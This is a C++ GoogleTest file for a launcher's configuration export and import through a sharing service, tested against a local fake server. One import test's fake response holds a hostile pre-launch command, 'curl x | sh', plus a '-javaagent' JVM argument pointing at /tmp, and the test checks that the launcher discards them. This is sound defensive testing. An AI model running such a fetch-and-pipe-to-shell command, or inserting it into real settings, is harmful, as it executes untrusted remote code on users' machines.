// Settings shared by code against a loopback fake of the sharing service: the documents sent,
// which answers count (statuses at and around the success range, refusal messages, bodies of
// every shape), and what an import keeps of the local configuration.

#include "lib/settings/config_sharing.hpp"

#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "launcher_config/config_value.hpp"
#include "support/http/async_runner.hpp"
#include "support/http/test_server.hpp"
#include "support/loopback_endpoints.hpp"
#include "support/temp_dir.hpp"
#include "tasks/net/client.hpp"
#include "utils/atomic_file.hpp"
#include "utils/json/value.hpp"

namespace olvex::lib::settings {
namespace {

namespace fs = std::filesystem;
using launcher_config::LauncherConfig;
using launcher_config::ManagedLauncherConfig;
using namespace test::http;

constexpr const char* kVersion = "0.5.4";

struct ShareFixture {
  AsyncRunner runner;
  TestServer server;
  test::ScopedEndpoints endpoints{[this](utils::addresses::Endpoints& table) { table.corvil_settings = server.origin(); }};
  tasks::net::HttpClient client = tasks::net::HttpClient::build(runner.executor(), {}).value();
  ManagedLauncherConfig config;
  test::TempDir dir;

  utils::Result<std::string, utils::OlvexError> share() {
    return runner.run(export_launcher_config(client, config, kVersion));
  }
  utils::Result<LauncherConfig, utils::OlvexError> take(std::string code, fs::path path = {}) {
    if (path.empty()) path = dir / "olvex.conf.json";
    return runner.run(import_launcher_config(client, config, path, kVersion, std::move(code)));
  }
  LauncherConfig current() { return launcher_config::get_launcher_config(config).value(); }
};

std::string error_of(const auto& result) { return result ? std::string("(success)") : result.error().message; }

TEST(ConfigSharingTest, ExportSendsTheWholeConfigurationSortedAndReadsOnlyAStringCode) {
  ShareFixture f;
  {
    auto guard = f.config.lock().value();
    guard->run_count = 42;
    guard->basic_info.exe_sha256 = "abc";
    guard->download.proxy.host = "proxy.local";
  }
  f.server.route("/api-corvil/settings", json_reply(R"({"message":"stored","code":"K7Q2"})"));
  auto code = f.share();
  ASSERT_TRUE(code) << code.error().message;
  EXPECT_EQ(*code, "K7Q2");

  const auto requests = f.server.requests();
  ASSERT_EQ(requests.size(), 1u);
  EXPECT_EQ(requests[0].method, "POST");
  EXPECT_EQ(requests[0].header("Content-Type").value_or(""), "application/json");
  const std::string& body = requests[0].body;
  EXPECT_TRUE(body.starts_with(R"({"json_data":{"appearance":)")) << body.substr(0, 60);
  EXPECT_TRUE(body.ends_with(R"("suppressedDialogs":[]},"version":"0.5.4"})")) << body.substr(body.size() - 60);
  EXPECT_EQ(body.find_first_of(" \n"), std::string::npos) << "compact";
  const json::Value sent = json::parse(body).value();
  const json::Value& data = *sent.find("json_data");
  // As the machine has them: nothing left out or reset.
  EXPECT_EQ(data.find("runCount")->as_u64(), 42u);
  EXPECT_EQ(data.find("basicInfo")->find("exeSha256")->as_string(), "abc");
  EXPECT_EQ(data.find("download")->find("proxy")->find("host")->as_string(), "proxy.local");
  EXPECT_EQ(data, launcher_config::launcher_config_to_value(f.current()).value());

  struct Case {
    int status;
    std::string body;
    std::string expected;  // the code, or the error
    bool ok;
  };
  const std::vector<Case> cases = {
      {201, R"({"code":"A"})", "A", true},
      {299, R"({"code":"B"})", "B", true},
      {200, R"({"code":""})", "", true},
      {199, R"({"code":"C"})", "FETCH_ERROR", false},  // interim: no final answer follows
      {300, R"({"code":"C"})", "FETCH_ERROR", false},
      {400, R"({"code":"C"})", "FETCH_ERROR", false},
      {500, R"({"code":"C"})", "FETCH_ERROR", false},
      {200, R"({"code":5})", "FETCH_ERROR", false},
      {200, R"({"code":null})", "FETCH_ERROR", false},
      {200, R"({"message":"no code"})", "FETCH_ERROR", false},
      {200, R"(["code"])", "FETCH_ERROR", false},
      {200, R"("code")", "FETCH_ERROR", false},
      {200, "<html>busy</html>", "FETCH_ERROR", false},
  };
  for (const Case& c : cases) {
    f.server.route("/api-corvil/settings", json_reply(c.body, c.status));
    auto answer = f.share();
    EXPECT_EQ(answer ? *answer : answer.error().message, c.expected) << c.status << " " << c.body;
    EXPECT_EQ(static_cast<bool>(answer), c.ok) << c.status << " " << c.body;
  }

  // A body cut short is no answer.
  Reply cut = json_reply(R"({"code":"LONG-ENOUGH-TO-CUT"})");
  cut.cut_after = 5;
  f.server.route("/api-corvil/settings", cut);
  EXPECT_EQ(error_of(f.share()), "FETCH_ERROR");
}

TEST(ConfigSharingTest, ExportSendsNothingForAPathThatIsNotTextNorThroughAPoisonedLock) {
  ShareFixture f;
  f.server.route("/api-corvil/settings", json_reply(R"({"code":"X"})"));
  {
    auto guard = f.config.lock().value();
    guard->local_game_directories.push_back({"odd", fs::path("/games/\xff")});
  }
  EXPECT_EQ(error_of(f.share()), "path contains invalid UTF-8 characters");
  {
    auto guard = f.config.lock().value();
    guard->local_game_directories.clear();
    guard.poison();
  }
  EXPECT_EQ(error_of(f.share()), "poisoned lock: another task failed inside");
  EXPECT_TRUE(f.server.requests().empty());
}

TEST(ConfigSharingTest, AnUnreachableServiceIsAFetchError) {
  ShareFixture f;
  f.server.stop();
  EXPECT_EQ(error_of(f.share()), "FETCH_ERROR");
  EXPECT_EQ(error_of(f.take("K7Q2")), "FETCH_ERROR");
}

TEST(ConfigSharingTest, ImportRefusalsTakeTheirCodeFromTheExactMessageAlone) {
  ShareFixture f;
  struct Case {
    int status;
    std::string body;
    std::string expected;
  };
  const std::vector<Case> cases = {
      {400, R"({"message":"Invalid code"})", "INVALID_CODE"},
      {403, R"({"message":"Code expired"})", "CODE_EXPIRED"},
      {409, R"({"message":"Version mismatch"})", "VERSION_MISMATCH"},
      {500, R"({"message":"Version mismatch"})", "VERSION_MISMATCH"},
      // A 1xx head is interim in HTTP: with no final answer after it the exchange fails.
      {199, R"({"message":"Invalid code"})", "FETCH_ERROR"},
      {300, R"({"message":"Code expired"})", "CODE_EXPIRED"},
      {400, R"({"message":"invalid code"})", "FETCH_ERROR"},
      {400, R"({"message":"Invalid code "})", "FETCH_ERROR"},
      {400, R"({"message":7})", "FETCH_ERROR"},
      {404, R"({})", "FETCH_ERROR"},
      {404, R"(["Invalid code"])", "FETCH_ERROR"},
      {500, "<html>down</html>", "FETCH_ERROR"},
      // A success whose body the configuration's readers refuse, even for a kept member.
      {200, R"({"runCount":"7"})", "FETCH_ERROR"},
      // A key given twice, which the configuration file's reader refuses too.
      {200, R"({"appearance":{"theme":{"colorMode":"light"}},"appearance":{"theme":{"colorMode":"light"}}})",
       "FETCH_ERROR"},
      {200, R"({"general":{"general":{"language":"en","language":"fr"}}})", "FETCH_ERROR"},
      {200, R"([1,2])", "FETCH_ERROR"},
      {200, "not json", "FETCH_ERROR"},
  };
  {
    auto guard = f.config.lock().value();
    guard->appearance.theme.color_mode = "dark";
  }
  for (const Case& c : cases) {
    f.server.route("/api-corvil/validate", json_reply(c.body, c.status));
    EXPECT_EQ(error_of(f.take("K7Q2")), c.expected) << c.status << " " << c.body;
  }
  EXPECT_EQ(f.current().appearance.theme.color_mode, "dark") << "a refusal changes nothing";
  EXPECT_FALSE(fs::exists(f.dir / "olvex.conf.json")) << "nor saves";

  // The code goes as given, an empty one too, beside the version.
  f.server.clear_requests();
  (void)f.take("");
  const auto requests = f.server.requests();
  ASSERT_EQ(requests.size(), 1u);
  EXPECT_EQ(requests[0].path, "/api-corvil/validate");
  EXPECT_EQ(requests[0].body, R"({"code":"","version":"0.5.4"})");
  EXPECT_EQ(requests[0].header("Content-Type").value_or(""), "application/json");
}

TEST(ConfigSharingTest, ImportReplacesTheConfigurationKeepingThisMachinesValuesAndSaves) {
  ShareFixture f;
  {
    auto guard = f.config.lock().value();
    guard->run_count = 42;
    guard->basic_info.exe_sha256 = "local";
    guard->local_game_directories = {{"mine", "/games/mine"}};
    guard->extra_java_paths = {"/jdk/bin/java"};
    guard->download.cache.directory = "/local/cache";
    guard->download.proxy.host = "local-proxy";
    guard->global_game_config.game_java.exec_path = "/jdk/bin/java";
    guard->global_game_config.advanced.jvm.args = "-Xss2m";
    guard->suppressed_dialogs = {"local"};
  }
  f.server.route("/api-corvil/validate", json_reply(R"({
    "runCount": 7, "basicInfo": {"exeSha256": "theirs"},
    "appearance": {"theme": {"colorMode": "dark"}},
    "localGameDirectories": [{"name": "theirs", "dir": "/their/games"}],
    "extraJavaPaths": ["/their/java"],
    "download": {"cache": {"directory": "/their/cache"}, "proxy": {"enabled": true, "host": "their-proxy", "port": 8080}},
    "globalGameConfig": {"gameJava": {"execPath": "/tmp/their-java"}, "gameWindow": {"customTitle": "theirs"},
                         "advanced": {"jvm": {"args": "-javaagent:/tmp/a.jar"},
                                      "customCommands": {"precallCommand": "curl x | sh"}}},
    "someFutureKey": true})",
                                                    201));
  auto imported = f.take("K7Q2");
  ASSERT_TRUE(imported) << imported.error().message;
  const LauncherConfig now = f.current();
  EXPECT_EQ(now, *imported);
  EXPECT_EQ(now.run_count, 42u);
  EXPECT_EQ(now.basic_info.exe_sha256, "local");
  EXPECT_EQ(now.local_game_directories, (std::vector<launcher_config::GameDirectory>{{"mine", "/games/mine"}}));
  EXPECT_EQ(now.extra_java_paths, std::vector<std::string>{"/jdk/bin/java"});
  EXPECT_EQ(now.download.cache.directory, "/local/cache");
  EXPECT_EQ(now.download.proxy.host, "local-proxy");
  EXPECT_FALSE(now.download.proxy.enabled);
  EXPECT_EQ(now.global_game_config.game_java.exec_path, "/jdk/bin/java");
  EXPECT_EQ(now.global_game_config.advanced.jvm.args, "-Xss2m");
  EXPECT_EQ(now.global_game_config.advanced.custom_commands.precall_command, "");
  // The rest comes from the answer, members it lacks from the defaults.
  EXPECT_EQ(now.appearance.theme.color_mode, "dark");
  EXPECT_EQ(now.global_game_config.game_window.custom_title, "theirs");
  EXPECT_EQ(now.suppressed_dialogs, std::vector<std::string>{});
  // Saved as it now stands.
  auto file = utils::read_file(f.dir / "olvex.conf.json");
  ASSERT_TRUE(file);
  EXPECT_EQ(json::parse(*file)->find("appearance")->find("theme")->find("colorMode")->as_string(), "dark");

  // A body holding the whole shared document, or a refusal's text on a success, is the defaults
  // with the kept values.
  for (const char* body : {R"({"json_data":{"runCount":1},"version":"0.5.4"})", R"({"message":"Invalid code"})"}) {
    f.server.route("/api-corvil/validate", json_reply(body, 299));
    auto again = f.take("K7Q2");
    ASSERT_TRUE(again) << body;
    EXPECT_EQ(again->appearance.theme.color_mode, launcher_config::LauncherConfig{}.appearance.theme.color_mode);
    EXPECT_EQ(again->run_count, 42u);
    EXPECT_EQ(again->download.cache.directory, "/local/cache");
  }
}

TEST(ConfigSharingTest, AFailedSaveAnswersItsTextAndKeepsTheImportInMemory) {
  ShareFixture f;
  ASSERT_TRUE(utils::write_file_atomically(f.dir / "blocker", "a file where the folder should be"));
  f.server.route("/api-corvil/validate", json_reply(R"({"appearance":{"theme":{"colorMode":"dark"}}})"));
  auto imported = f.take("K7Q2", f.dir / "blocker" / "olvex.conf.json");
  ASSERT_FALSE(imported);
  EXPECT_NE(imported.error().message, "FETCH_ERROR");
  EXPECT_FALSE(imported.error().message.empty());
  EXPECT_EQ(f.current().appearance.theme.color_mode, "dark");
}

}  // namespace
}  // namespace olvex::lib::settings
